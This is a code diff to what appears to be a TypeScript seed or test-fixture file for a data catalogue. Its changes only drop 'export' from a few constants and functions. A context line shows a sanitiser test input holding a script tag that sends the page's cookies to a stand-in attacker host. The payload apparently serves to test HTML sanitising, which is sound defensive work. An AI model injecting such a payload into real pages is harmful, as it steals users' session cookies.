@@ -143,7 +143,7 @@ const TEXTS: CatalogueTexts[] = [
 ];
 
 /** Items in the first (big) category. */
-export const BIG_CATEGORY_SIZE = 42;
+const BIG_CATEGORY_SIZE = 42;
 
 function escape(s: string): string {
   return s.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');
@@ -169,7 +169,7 @@ function introduction(t: CatalogueTexts, id: number, name: string, statement: st
 }
 
 /** An introduction that tries every trick a sanitiser has to stop. */
-export function hostileIntroduction(name: string): string {
+function hostileIntroduction(name: string): string {
   return `<h3>${escape(name)}</h3>`
     + '<p>Normal text before the tricks.</p>'
     + '<script>document.location="https://attacker.example/steal?c="+document.cookie</script>'
@@ -286,7 +286,7 @@ const COLUMN_POOL: Array<[string, string, string, string, string, string]> = [
 ];
 
 /** Columns in each dictionary. */
-export const COLUMNS_PER_ASSET = 40;
+const COLUMNS_PER_ASSET = 40;
 
 /** The 40 columns of the n-th data asset: the pool from an offset of its own, so that dictionaries differ. */
 export function columnsFor(n: number): SeedColumn[] {
